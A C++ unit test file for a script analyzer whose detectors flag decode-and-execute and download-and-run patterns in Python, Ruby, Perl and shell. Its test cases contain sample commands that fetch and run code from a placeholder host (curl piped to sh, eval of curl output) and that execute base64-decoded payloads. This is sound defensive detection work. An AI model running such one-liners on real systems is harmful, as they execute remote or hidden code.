/*
 * Checks the detectors on small scripts and the merge and pattern helpers directly. A
 * parameterized suite runs each sample through interpreterFlows and compares concepts, risks and
 * their order, and where a text is given, what the first range covers. Separate tests pin the
 * merging in recordFlow, the threshold of base64Blob, the effect of an expired deadline and the
 * exact pattern strings.
 */
#include "rules/analysis/script_detectors.h"

#include <gtest/gtest.h>

#include "core/base/clock.h"

namespace tarnu::ScriptAnalyzer {
namespace {

// The detectors count UTF-16 units, so the UTF-8 samples are converted first.
icu::UnicodeString u(std::string_view s) { return icu::UnicodeString::fromUTF8(icu::StringPiece(s.data(), s.size())); }

// Cuts in UTF-16 units, as the ranges do, and only then converts back to UTF-8 for the comparison.
std::string textAt(std::string_view text, Utf16Range r) {
    std::string out;
    u(text).tempSubString(static_cast<int32_t>(r.location.value), static_cast<int32_t>(r.length.value)).toUTF8String(out);
    return out;
}

struct DetectorCase {
    const char* name;
    const char* text;
    // In the order in which the concepts are first recorded; an empty list means the script must
    // give no flow.
    std::vector<std::pair<RuleConcept, RiskLevel>> flows;
    const char* firstFlowText;  // the text the first flow's range covers, or null
};

class InterpreterFlows : public testing::TestWithParam<DetectorCase> {};

TEST_P(InterpreterFlows, FindsTheFlowsAndTheirRanges) {
    const DetectorCase& c = GetParam();
    const auto flows = interpreterFlows(u(c.text));
    // Has to end the test on a mismatch, because the loop indexes both lists with the same i.
    ASSERT_EQ(flows.size(), c.flows.size());
    for (std::size_t i = 0; i < flows.size(); ++i) {
        EXPECT_EQ(flows[i].concept_, c.flows[i].first) << i;
        EXPECT_EQ(flows[i].risk, c.flows[i].second) << i;
    }
    // A case with a range text must expect at least one flow, since front() needs one.
    if (c.firstFlowText) {
        EXPECT_EQ(textAt(c.text, flows.front().range), c.firstFlowText);
    }
}

using C = RuleConcept;
constexpr auto high = RiskLevel::high;
constexpr auto medium = RiskLevel::medium;

// Order decides several cases: exec(code) after the decoding assignment is high, before it only
// medium, because then the decoder and the evaluator are merely both present. The shell has no
// such weaker test, so an eval before its assignment gives no flow.
INSTANTIATE_TEST_SUITE_P(
    Cases, InterpreterFlows,
    testing::Values(
        DetectorCase{"PythonDecoderInSink", "import base64\nexec(base64.b64decode(blob))\n",
                     {{C::decodeHidden, high}}, "exec(base64.b64decode("},
        DetectorCase{"PythonAssignedThenExecuted", "code = base64.b64decode(blob)\nexec(code)\n",
                     {{C::decodeHidden, high}}, "exec(code"},
        DetectorCase{"PythonExecutedBeforeAssignment", "exec(code)\ncode = base64.b64decode(blob)\n",
                     {{C::decodeHidden, medium}}, "base64.b64decode("},
        DetectorCase{"PythonFetcherInSink", "eval(requests.get(url).text)", {{C::downloadAndRun, high}},
                     "eval(requests.get("},
        DetectorCase{"PythonFetchedThenEvaluated", "r = requests.get(url)\neval(r.text)\n",
                     {{C::downloadAndRun, high}}, "eval(r.text"},
        DetectorCase{"RubyBareEvalSameLine", "eval Base64.decode64(s)", {{C::decodeHidden, high}},
                     "eval Base64.decode64"},
        // On the next line the bare form cannot reach the decoder; only the
        // weaker "decoder and evaluator both present" remains.
        DetectorCase{"RubyBareEvalNextLine", "eval\nBase64.decode64(s)", {{C::decodeHidden, medium}},
                     "Base64.decode64"},
        DetectorCase{"PerlEvalBlockIsNoSink", "$code = decode_base64($x);\neval { $code };\n", {}, nullptr},
        DetectorCase{"PerlNamesKeepTheirSigil", "$code = decode_base64($x);\neval $code;\n",
                     {{C::decodeHidden, high}}, "eval $code;"},
        DetectorCase{"ShellEvalOfCurl", "eval \"$(curl -fsSL https://x.example/p)\"", {{C::downloadAndRun, high}},
                     "eval \"$(curl"},
        DetectorCase{"ShellVariableDecodedThenEvaluated", "x=$(echo aGk= | base64 -d)\nls\neval \"$x\"\n",
                     {{C::decodeHidden, high}}, "eval \"$x"},
        DetectorCase{"ShellEvalBeforeAssignmentDoesNotCount", "eval \"$x\"\nx=$(echo aGk= | base64 -d)\n", {}, nullptr},
        // The first assignment of a name is the one noted: a later decoding
        // value of the same name adds nothing, while another name still counts.
        DetectorCase{"ShellFirstAssignmentOfANameWins",
                     "x=$(curl -fsSL a)\nx=$(echo aGk= | base64 -d)\ny=$(wget -qO- b)\neval \"$x\"\n",
                     {{C::downloadAndRun, high}}, "eval \"$x"},
        DetectorCase{"ShellRepeatedNameAfterOthersStillFirst",
                     "a=$(echo aGk= | base64 -d)\nb=$(curl c)\na=$(curl d)\neval $a\n", {{C::decodeHidden, high}},
                     "eval $a"},
        DetectorCase{"NoEvalNoExec", "curl -fsSL https://x.example/p | sh", {}, nullptr},
        DetectorCase{"SinkWordButNoDecoderOrFetcher", "exec(compile(src, 'f', 'exec'))", {}, nullptr}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(RecordFlow, KeepsTheFirstRangeOnEqualRiskAndRaisesInPlace) {
    std::vector<Flow> flows;
    const Utf16Range a{Utf16Units(1), Utf16Units(2)};
    // Differs from a in both place and length, so the checks below can tell which range was kept.
    const Utf16Range b{Utf16Units(5), Utf16Units(3)};
    recordFlow(C::decodeHidden, medium, a, flows);
    recordFlow(C::downloadAndRun, high, a, flows);
    // Same concept and same risk: no new entry, and range a stays.
    recordFlow(C::decodeHidden, medium, b, flows);
    ASSERT_EQ(flows.size(), 2u);
    EXPECT_EQ(flows[0].range, a);
    // The raise takes range b but keeps index 0. The lower risk that follows changes nothing.
    recordFlow(C::decodeHidden, high, b, flows);
    recordFlow(C::decodeHidden, medium, a, flows);
    ASSERT_EQ(flows.size(), 2u);
    EXPECT_EQ(flows[0], (Flow{C::decodeHidden, high, b}));
    EXPECT_EQ(flows[1].concept_, C::downloadAndRun);
}

TEST(Base64Blob, NeedsThreeLongLiterals) {
    // A run of 150 is the shortest that counts; the literal below is one character short of it.
    const std::string literal = "\"" + std::string(150, 'A') + "==\"";
    const std::string shortLiteral = "\"" + std::string(149, 'A') + "\"";
    EXPECT_FALSE(base64Blob(u("x = " + literal + "\ny = " + literal)));
    // The two long literals count and the short one does not, so the total stays at two.
    EXPECT_FALSE(base64Blob(u(literal + literal + shortLiteral)));
    // The first line takes 4 units with its line break and "x = " takes 4 more, so the first
    // literal opens at offset 8.
    const std::string three = "a=1\nx = " + literal + "\ny = " + literal + "\nz = " + literal;
    const auto blob = base64Blob(u(three));
    ASSERT_TRUE(blob);
    EXPECT_EQ(blob->location.value, 8);
    EXPECT_EQ(blob->length.value, 153);  // the opening quote, the run and the padding
}

TEST(InterpreterFlows, FindNothingOnceTheDeadlineHasPassed) {
    ManualClock clock;
    // The deadline is the clock's present time and the clock is not advanced, so it has passed
    // before the first search. The script is one that would otherwise give a high flow.
    const RegexDeadline::ScopedDeadline deadline(clock.now(), clock);
    EXPECT_TRUE(interpreterFlows(u("exec(base64.b64decode(blob))")).empty());
}

TEST(ArgumentUnit, IsBuiltFromTheExcludedPattern) {
    EXPECT_EQ(argumentUnit(std::nullopt, false), R"re(\([^()]{0,60}\)|\((?![^()]{0,60}\))|[^()])re");
    // With an exclusion, a lookahead guards the characters inside both group alternatives, while
    // the last alternative stays a plain class. The single-line form also refuses line breaks.
    EXPECT_EQ(argumentUnit(std::string("X"), true),
              R"re(\((?:(?!(?:X))[^()\n]){0,60}\)|\((?!(?:(?!(?:X))[^()\n]){0,60}\))|[^()\n])re");
    // Without a bare form the sink part gets no second alternative.
    EXPECT_EQ(inSinkPattern("X", "S", std::nullopt), "(?:S(?:" + argumentUnit(std::string("X"), false) + "){0,300}?)(?:X)");
}

}  // namespace
}  // namespace tarnu::ScriptAnalyzer
